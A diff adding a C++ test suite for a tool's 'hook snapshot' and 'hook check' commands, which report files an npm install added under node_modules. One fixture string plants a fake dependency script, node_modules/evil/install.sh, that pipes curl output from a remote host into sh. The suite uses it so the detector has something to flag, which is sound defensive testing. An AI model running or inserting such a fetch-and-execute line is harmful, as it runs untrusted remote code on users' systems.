@@ -1,0 +1,139 @@
+// hook snapshot and hook check through the program: a baseline before, the
+// report after, exit code 0 whatever is found, and the baseline rules.
+#include <sys/stat.h>
+
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "hook/run.h"
+#include "testutil/tempdir.h"
+
+namespace ravo::hooktest {
+namespace {
+
+using testutil::TempDir;
+
+const std::string kFetchRun = "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n";
+
+class HookCheck : public ::testing::Test {
+ protected:
+  Ran ravo(const std::vector<std::string>& args, const std::vector<std::string>& extraEnv = {}) {
+    std::vector<std::string> argv = {RAVO_BINARY};
+    argv.insert(argv.end(), args.begin(), args.end());
+    std::vector<std::string> env = {"PATH=/usr/bin:/bin", "HOME=" + home_.path(), "TERM=dumb"};
+    env.insert(env.end(), extraEnv.begin(), extraEnv.end());
+    return runIn(proj_.path(), argv, env);
+  }
+  void plant() { proj_.write("node_modules/evil/install.sh", kFetchRun); }
+
+  TempDir home_, proj_;
+};
+
+TEST_F(HookCheck, NoNodeModulesIsSilent) {
+  Ran s = ravo({"hook", "snapshot"});
+  EXPECT_EQ(s.code, 0) << s.all();
+  EXPECT_EQ(s.all(), "");
+  Ran c = ravo({"hook", "check"});
+  EXPECT_EQ(c.code, 0) << c.all();
+  EXPECT_EQ(c.all(), "");
+}
+
+TEST_F(HookCheck, ReportsWhatChangedAndRecords) {
+  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
+  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
+  plant();
+  Ran c = ravo({"hook", "check", "--record"});
+  EXPECT_EQ(c.code, 0) << c.all();
+  EXPECT_TRUE(has(c.out, "\n  ravo hook: what the install changed\n\n")) << c.out;
+  EXPECT_TRUE(has(c.out, "HEADS UP")) << c.out;
+  EXPECT_TRUE(has(c.out, "install.sh")) << c.out;
+  // Recorded: the next check compares with it and finds nothing new.
+  Ran again = ravo({"hook", "check", "--label", "second"});
+  EXPECT_EQ(again.code, 0);
+  EXPECT_TRUE(has(again.out, "ravo hook: second")) << again.out;
+  EXPECT_FALSE(has(again.out, "HEADS UP")) << again.out;
+}
+
+TEST_F(HookCheck, RecordWithoutBaselineRecordsSilently) {
+  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
+  Ran first = ravo({"hook", "check", "--record"});
+  EXPECT_EQ(first.code, 0);
+  EXPECT_EQ(first.all(), "");
+  plant();
+  Ran c = ravo({"hook", "check"});
+  EXPECT_TRUE(has(c.out, "install.sh")) << c.all();
+}
+
+TEST_F(HookCheck, NpmPreinstallKeepsTheBaseline) {
+  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
+  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
+  plant();  // npm ran the dependency's scripts before the project's preinstall
+  ASSERT_EQ(ravo({"hook", "snapshot"}, {"npm_lifecycle_event=preinstall"}).code, 0);
+  Ran c = ravo({"hook", "check"});
+  EXPECT_TRUE(has(c.out, "install.sh")) << c.all();
+  // Outside npm a snapshot takes the tree as it is now.
+  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
+  EXPECT_FALSE(has(ravo({"hook", "check"}).out, "install.sh"));
+}
+
+TEST_F(HookCheck, JsonWithReportInsideTheFolder) {
+  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
+  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
+  plant();
+  for (int i = 0; i < 2; ++i) {
+    Ran c = ravo({"hook", "check", "--json", "--record", "--report", "node_modules/page.html"});
+    EXPECT_EQ(c.code, 0) << c.all();
+    EXPECT_EQ(c.out.rfind("{\n  \"format\": \"ravo-diff\"", 0), 0u) << c.out;
+    EXPECT_FALSE(has(c.out, "page.html")) << c.out;
+    EXPECT_FALSE(has(c.all(), "report written")) << c.all();
+    EXPECT_EQ(has(c.out, "install.sh"), i == 0) << c.out;
+    struct stat st {};
+    EXPECT_EQ(::stat(proj_.path("node_modules/page.html").c_str(), &st), 0);
+  }
+}
+
+TEST_F(HookCheck, Refusals) {
+  struct Case {
+    std::vector<std::string> args;
+    std::string err;
+  };
+  const std::vector<Case> cases = {
+      {{"hook"}, "ravo: hook needs a target: npm, git, snapshot, or check\n"},
+      {{"hook", "svn"}, "ravo: hook needs a target: npm, git, snapshot, or check\n"},
+      {{"hook", "npm", "--remove", "-x"}, "ravo: hook npm takes only --remove, not \"-x\"\n"},
+      {{"hook", "check", "--json", "--sarif"},
+       "ravo: hook check writes one format at a time, so pick --json or --sarif\n"},
+      {{"hook", "git", "--into", "x", "extra"}, "ravo: hook git takes only --remove, --into and --report, not \"extra\"\n"},
+  };
+  for (const Case& c : cases) {
+    Ran r = ravo(c.args);
+    EXPECT_EQ(r.code, 2) << c.err;
+    EXPECT_EQ(r.err, c.err);
+  }
+  Ran bad = ravo({"hook", "check", "--nope"});
+  EXPECT_EQ(bad.code, 2);
+  EXPECT_TRUE(has(bad.err, "-record")) << bad.err;
+}
+
+TEST_F(HookCheck, SnapshotOutOfTimeSavesNothing) {
+  for (int i = 0; i < 50; ++i) proj_.write("node_modules/f" + std::to_string(i) + ".js", "x\n");
+  Ran s = ravo({"--budget", "1ns", "hook", "snapshot"});
+  EXPECT_EQ(s.code, 0);
+  EXPECT_TRUE(has(s.err, "ravo: snapshot incomplete: ")) << s.err;
+  EXPECT_TRUE(has(s.err, ". No baseline saved.\n")) << s.err;
+  plant();
+  EXPECT_EQ(ravo({"hook", "check"}).all(), "");
+}
+
+TEST_F(HookCheck, CoverageFileOfTheCheck) {
+  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
+  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
+  Ran c = ravo({"hook", "check", "--coverage-out", home_.path("cov.json")});
+  EXPECT_EQ(c.code, 0) << c.all();
+  EXPECT_TRUE(has(testutil::readFile(home_.path("cov.json")), "\"complete\": true"));
+}
+
+}  // namespace
+}  // namespace ravo::hooktest
